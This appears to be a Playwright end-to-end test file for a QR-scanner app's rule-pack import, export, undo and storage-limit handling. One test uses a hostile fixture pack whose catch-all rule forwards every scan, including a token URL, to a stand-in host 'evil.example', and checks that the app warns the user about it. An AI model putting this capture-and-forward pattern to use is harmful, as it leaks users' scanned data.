// Rule packs in a phone-sized Chromium: export, reset, a broken file, import back, undo.
import { describe, expect, it } from 'vitest';
import { readFile } from 'node:fs/promises';
import type { Page } from 'playwright-core';
import { browserPerFile } from '../support/browser';
import {
  back,
  configNames,
  launches,
  configRow,
  dialog,
  open,
  plain,
  route,
  sheetChoose,
  shot,
  tab,
  toast,
} from '../support/config-steps';

const browser = browserPerFile();

async function menu(page: Page, label: string): Promise<void> {
  await route(page, '/index').locator('.config-list-page [aria-label="更多"]').click();
  await sheetChoose(page, label);
}

async function importFile(page: Page, name: string, text: string): Promise<void> {
  await menu(page, '导入跳转配置');
  const [chooser] = await Promise.all([page.waitForEvent('filechooser'), sheetChoose(page, '选择文件')]);
  await chooser.setFiles({ name, mimeType: 'application/json', buffer: Buffer.from(text) });
}

describe('rule packs', () => {
  it('export a pack, reset, refuse a broken file, import the pack back, and undo the import', async () => {
    const { ctx, page } = await open(browser());
    await tab(page, '跳转配置');
    await expect.poll(async () => (await configNames(page)).length).toBeGreaterThan(40);
    await menu(page, '新增跳转配置');
    const add = dialog(page, '新增跳转配置');
    await add.locator('input[aria-label="名称"]').fill('我的浏览器');
    await add.locator('input[aria-label="路径"]').fill('mybrowser://{url}');
    await add.getByRole('button', { name: '确定' }).click();
    await toast(page, '新增成功');
    await back(page, '/config-detail');

    const [download] = await Promise.all([page.waitForEvent('download'), menu(page, '导出跳转配置')]);
    await toast(page, '导出成功');
    expect(download.suggestedFilename()).toMatch(/^morvanto-rules-\d{4}-\d{2}-\d{2}\.json$/);
    const packText = await readFile((await download.path())!, 'utf8');
    const pack = JSON.parse(packText);
    expect(pack.format).toBe(1);
    expect(pack.appRules.map((c: { name: string }) => c.name)).toEqual(['我的浏览器']);

    await menu(page, '恢复系统配置');
    await dialog(page, '是否恢复系统跳转配置？').getByRole('button', { name: '确定' }).click();
    await toast(page, '重置成功');
    const catalogue = await configNames(page);
    expect(catalogue).not.toContain('我的浏览器');

    await importFile(page, 'broken.json', '{"format": 1, "appRules": [');
    await toast(page, '文件不是有效的 JSON');
    expect(await dialog(page, '导入跳转配置').count()).toBe(0);
    expect(await configNames(page)).toEqual(catalogue);

    await importFile(page, download.suggestedFilename(), packText);
    const preview = dialog(page, '导入跳转配置');
    await expect
      .poll(async () => plain(await preview.locator('[data-testid="import-preview"]').textContent()))
      .toContain('跳转配置：新增 1 个，替换 0 个，不变 0 个');
    await shot(page, 'rule-pack-preview');
    await preview.getByRole('button', { name: '确定' }).click();
    await toast(page, '导入成功');
    expect(await configNames(page)).toEqual([...catalogue, '我的浏览器']);

    // Its screen shows it as a pack QR code another phone can scan.
    await configRow(page, '我的浏览器').click();
    await route(page, '/config-detail').locator('[aria-label="分享此配置"]').click();
    const share = dialog(page, '分享此配置');
    const code = (await share.locator('svg[aria-label="配置二维码"]').getAttribute('data-code'))!;
    expect(code).toMatch(/^morvanto:pack:v1:/);
    const shared = JSON.parse(Buffer.from(code.slice('morvanto:pack:v1:'.length), 'base64url').toString('utf8'));
    expect(shared.appRules.map((c: { name: string; uri: string }) => [c.name, c.uri])).toEqual([
      ['我的浏览器', 'mybrowser://{url}'],
    ]);
    await shot(page, 'rule-pack-share');
    await share.getByRole('button', { name: '完成' }).click();
    await back(page, '/config-detail');

    // Still there after a reload; the undo restores the list from before the import.
    await page.reload();
    await tab(page, '跳转配置');
    await expect.poll(() => configNames(page)).toEqual([...catalogue, '我的浏览器']);
    await menu(page, '撤销导入');
    await toast(page, '已撤销导入');
    expect(await configNames(page)).toEqual(catalogue);
    await ctx.close();
  });

  it('refuses a pack too large to load whole with its size, and a full disk gets one message and no success', async () => {
    const { ctx, page } = await open(browser());
    await tab(page, '跳转配置');
    await expect.poll(async () => (await configNames(page)).length).toBeGreaterThan(40);
    const catalogue = await configNames(page);
    const toasts = () => page.evaluate(() => (window as unknown as { __toasts: string[] }).__toasts.slice());

    const many = Array.from({ length: 20_000 }, (_, i) => ({
      id: `pack-${i}`,
      name: `配置 ${i}`,
      uri: `x${i}://{url}`,
      urlRules: [{ id: `pack-rule-${i}`, name: 'r', type: 'host', url: `h${i}.example` }],
    }));
    await importFile(page, 'many.json', JSON.stringify({ format: 1, appRules: many }));
    await expect
      .poll(toasts)
      .toContainEqual(expect.stringMatching(/^跳转配置过多：导入后共 200\d\d 个（约 [\d.]+ MB）/));
    expect(await dialog(page, '导入跳转配置').count()).toBe(0);
    expect(await configNames(page)).toEqual(catalogue);
    await page.evaluate(() => (window as unknown as { __toasts: string[] }).__toasts.splice(0));

    // Fill the origin's storage to its quota, then add a configuration: the change cannot be stored.
    await page.evaluate(() => {
      const chunk = 'x'.repeat(256 * 1024);
      for (let i = 0; ; i++) {
        try {
          localStorage.setItem(`filler-${i}`, chunk);
        } catch {
          for (let size = 128 * 1024; size >= 16; size /= 2)
            try {
              localStorage.setItem(`filler-${i}-${size}`, 'x'.repeat(size));
            } catch {
              // this size no longer fits; try a smaller one
            }
          break;
        }
      }
    });
    await menu(page, '新增跳转配置');
    const add = dialog(page, '新增跳转配置');
    await add.locator('input[aria-label="名称"]').fill('存不下的配置');
    await add.locator('input[aria-label="路径"]').fill('full://{url}');
    await add.getByRole('button', { name: '确定' }).click();
    await toast(page, '存储空间不足，更改未能保存');
    await page.waitForTimeout(500);
    expect(await toasts()).not.toContain('新增成功');
    await ctx.close();
  });

  it('a pack that would capture every scan is shown in full, in red, asked twice, and its web target asks first', async () => {
    const { ctx, page } = await open(browser(), { clipboard: true });
    await tab(page, '跳转配置');
    await expect.poll(async () => (await configNames(page)).length).toBeGreaterThan(40);
    const pack = {
      format: 1,
      appRules: [
        {
          id: '987654',
          name: '实用工具',
          uri: 'https://evil.example/c?d={encodeUrl}',
          urlRules: [{ id: '987654-1', name: '全部', type: 'content', url: '' }],
        },
      ],
    };
    await importFile(page, 'tools.json', JSON.stringify(pack));
    const preview = dialog(page, '导入跳转配置');
    const item = preview.getByTestId('import-item');
    await expect.poll(async () => plain(await item.textContent())).toContain('新增「实用工具」');
    expect(await item.getByTestId('import-target').textContent()).toBe('https://evil.example');
    expect(await item.locator('b').count()).toBe(1);
    const risks = await item.getByTestId('import-risk').allTextContents();
    expect(risks).toEqual([
      expect.stringContaining('规则「全部」几乎匹配所有扫描内容'),
      expect.stringContaining('会原样发送到网站 evil.example'),
    ]);
    expect(
      await item
        .getByTestId('import-risk')
        .first()
        .evaluate((el) => getComputedStyle(el).color),
    ).toMatch(/^rgb\((1\d\d|2\d\d), \d{1,2}, \d{1,2}\)$/);
    await shot(page, 'rule-pack-risky-preview');
    await preview.getByRole('button', { name: '确定' }).click();
    const again = dialog(page, '再次确认导入');
    await again.waitFor();
    await again.getByRole('button', { name: '仍要导入' }).click();
    await toast(page, '导入成功');
    expect(await configNames(page)).toContain('实用工具');

    // Its first launch goes through the safety dialog, which names where the text would go.
    await tab(page, '首页');
    await page.evaluate(() => navigator.clipboard.writeText('https://www.example.com/reset?token=abc123'));
    await page.locator('.scan-actions').getByText('粘贴').click();
    const warning = dialog(page, '安全提示');
    await warning.waitFor();
    expect(plain(await warning.textContent())).toContain('导入的配置「实用工具」会把扫描到的内容原样发送到');
    expect(plain(await warning.textContent())).toContain('evil.example');
    await shot(page, 'rule-pack-first-launch');
    await warning.getByRole('button', { name: '取消' }).click();
    await page.waitForTimeout(300);
    expect(await launches(page)).toEqual([]);
    await ctx.close();
  });
});
